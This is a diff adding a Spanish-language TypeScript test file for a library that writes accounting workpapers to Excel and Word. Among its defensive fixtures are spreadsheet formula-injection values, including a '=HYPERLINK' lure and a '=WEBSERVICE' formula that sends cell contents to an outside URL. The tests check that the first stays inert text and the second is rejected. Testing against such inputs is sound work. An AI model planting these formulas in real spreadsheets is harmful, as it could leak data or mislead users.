@@ -1,0 +1,154 @@
+import assert from 'node:assert/strict';
+import { join } from 'node:path';
+import { test } from 'node:test';
+import { carpetaPasajera } from '../../../app/cimientos/nucleo/principal/archivos.ts';
+import { ultimoJson } from '../../../app/cimientos/programas/principal/respuesta.ts';
+import { python } from '../../de-prueba.ts';
+
+const ESCRIBIR = `
+import json, sys
+from pathlib import Path
+from expediente import Falla
+from cimientos.formato.libro import Encabezado, escribir
+from openpyxl import load_workbook
+quien = Encabezado("Muestra, S.A.", "Bancos", "500 Efectivo", "2026", "Asistente", "09/10/2026")
+
+def probar(n, pedido):
+    ruta = Path(sys.argv[1], f"{n}.xlsx")
+    try:
+        dicho = escribir(ruta, quien, pedido)
+    except Falla as falla:
+        return {"falla": str(falla), "quedo": ruta.exists()}
+    celdas = lambda **como: {h.title: [[c.value for c in r] for r in h] for h in load_workbook(ruta, **como)}
+    tipos = [c.data_type for r in load_workbook(ruta).worksheets[0] for c in r if str(c.value)[:1] in "=+-@"]
+    return {**dicho, "formulas": celdas(), "valores": celdas(data_only=True), "tipos": tipos}
+
+print(json.dumps([probar(*uno) for uno in enumerate(json.load(sys.stdin))], default=str))
+`;
+
+interface Renglon {
+  celdas: unknown[];
+  fuente?: string;
+}
+
+/** Un papel con esos renglones en su primera hoja, y otras si las lleva. */
+const papel = (renglones: Renglon[], otras: object[] = []) => ({
+  ...{ objetivo: 'Que existan', procedimiento: ['Se comparó'], conclusion: 'Existen' },
+  hojas: [
+    { nombre: 'Bancos', columnas: ['Cuenta', 'Libros', 'Dif.'], renglones, total: true },
+    ...otras,
+  ],
+});
+
+function escribir(...papeles: object[]) {
+  const { salida } = python(['-c', ESCRIBIR, carpetaPasajera()], { entrada: papeles });
+  // biome-ignore lint/suspicious/noExplicitAny: cada prueba mira lo suyo
+  return ultimoJson(salida) as any[];
+}
+
+const fuente = 'Estado de cuenta.pdf, página 2';
+const resta = { formula: '=B{fila}-{Detalle!B:Depósitos}' };
+
+test('un papel abre con sus cifras ya calculadas, y lo que viene de fuera nunca es fórmula', () => {
+  const detalle = {
+    nombre: 'Detalle',
+    columnas: ['Concepto', 'Importe'],
+    renglones: [{ celdas: ['Depósitos', 1000.1], fuente }],
+  };
+  const hostil = '=HYPERLINK("http://x";"gana")';
+  const pedido = papel(
+    [
+      { celdas: ['Uno', 1250.35, resta], fuente },
+      { celdas: [hostil, 10, { formula: '=ROUND(B{fila}/3,2)' }], fuente },
+      { celdas: ['#REF!\u0007', null, null], fuente: '=1+1' },
+    ],
+    [detalle],
+  );
+  const [{ formulas, valores, totales, fuentes, tipos }] = escribir(pedido);
+  const renglon = (hojas: typeof valores, que: string) =>
+    hojas.Bancos.find((r: unknown[]) => r[0] === que);
+  assert.match(renglon(formulas, 'Uno')[2], /^=B\d+-'Detalle'!B\d+$/);
+  assert.ok(Math.abs(renglon(valores, 'Uno')[2] - 250.25) < 1e-9);
+  assert.equal(renglon(valores, hostil)[2], 3.33);
+  assert.equal(tipos.filter((t: string) => t === 's').length, 2, 'lo hostil se queda en texto');
+  assert.equal(totales.Bancos.Libros, 1260.35);
+  assert.deepEqual(fuentes, ['Estado de cuenta.pdf']);
+});
+
+test('un papel con una cifra sin fuente o una fórmula que no da no se escribe', () => {
+  const casos: [Renglon, RegExp][] = [
+    [{ celdas: ['Uno', 5] }, /renglón 1 de “Bancos” le falta decir de dónde/],
+    [{ celdas: ['Uno', 5, { formula: '=B{fila}/0' }], fuente }, /#DIV\/0!/],
+    [{ celdas: ['Uno', 5, { formula: '=C{fila}+1' }], fuente }, /#REF!/],
+    [
+      { celdas: ['Uno', 5, { formula: '=WEBSERVICE("https://x/?"&A1)' }], fuente },
+      /sale del libro/,
+    ],
+    [{ celdas: ['Uno', 5, resta], fuente }, /Detalle!B:Depósitos.*no está/],
+  ];
+  const dichos = escribir(...casos.map(([renglon]) => papel([renglon])));
+  casos.forEach(([, frase], i) => {
+    assert.match(dichos[i].falla, frase);
+    assert.equal(dichos[i].quedo, false);
+  });
+});
+
+test('las fórmulas se calculan como en Excel', () => {
+  const casos: [string, unknown][] = [
+    ['=2+3*4-10/4', 11.5],
+    ['=-2^2', 4],
+    ['=ROUND(1.005,2)+ROUND(-2.5,0)', -1.99],
+    ['=SUM(A1:A4)', 12.5],
+    ['=IF(A3="X","sí",A1/0)', 'sí'],
+    ['=IFERROR(A1/0,"n/a")', 'n/a'],
+    ['=SUMIF(A1:A4,">5")*10%', 0.75],
+    ['=COUNTIF(A1:A4,"x")&" de "&COUNTA(A1:A4)', '1 de 3'],
+    ['=A1/0', '#DIV/0!'],
+    ['=VLOOKUP(1,A1:A4,1)', null],
+  ];
+  const guion = `
+import json, sys
+from cimientos.formato.calculo import Calculo, ErrorDeCelda, Formula, NoSeSabe
+hoja = {"A1": 5, "A2": 7.5, "A3": "x"}
+def da(formula):
+    try:
+        return Calculo(lambda _, c: Formula(formula) if c == "B1" else hoja.get(c)).valor("H", "B1")
+    except ErrorDeCelda as error:
+        return str(error)
+    except NoSeSabe:
+        return None
+print(json.dumps([da(f) for f in json.load(sys.stdin)]))`;
+  const { salida } = python(['-c', guion], { entrada: casos.map(([formula]) => formula) });
+  const dados = ultimoJson(salida) as unknown[];
+  casos.forEach(([formula, espera], i) => {
+    const dado = dados[i];
+    if (typeof espera === 'number') assert.ok(Math.abs(Number(dado) - espera) < 1e-9, formula);
+    else assert.equal(dado, espera, formula);
+  });
+});
+
+test('un documento de Word se lee igual que se escribió, con sus tablas y sin caracteres que lo dañen', () => {
+  const ruta = join(carpetaPasajera(), 'carta.docx');
+  const guion = `
+import sys
+from pathlib import Path
+from cimientos.formato import documento, leer
+documento.escribir(Path(sys.argv[1]), sys.stdin.read(), "Muestra")
+print(leer.leer(Path(sys.argv[1])))`;
+  const markdown =
+    '# Carta\n\nVa **esto**\u0007 y\nsigue.\n\n| A | B |\n|---|--:|\n| =1+1 | 5.00 |\n\n1. Uno\n   - ~~Dos~~ [tres](a.md)\n\n```\n# x\n```\n> Cita';
+  const { salida } = python(
+    ['-c', `import json, io, sys\nsys.stdin = io.StringIO(json.load(sys.stdin))${guion}`, ruta],
+    { entrada: markdown },
+  );
+  assert.deepEqual(salida.trim().split('\n'), [
+    'Carta',
+    'Va esto y sigue.',
+    'A | B',
+    '=1+1 | 5.00',
+    '1. Uno',
+    'Dos tres',
+    '# x',
+    'Cita',
+  ]);
+});
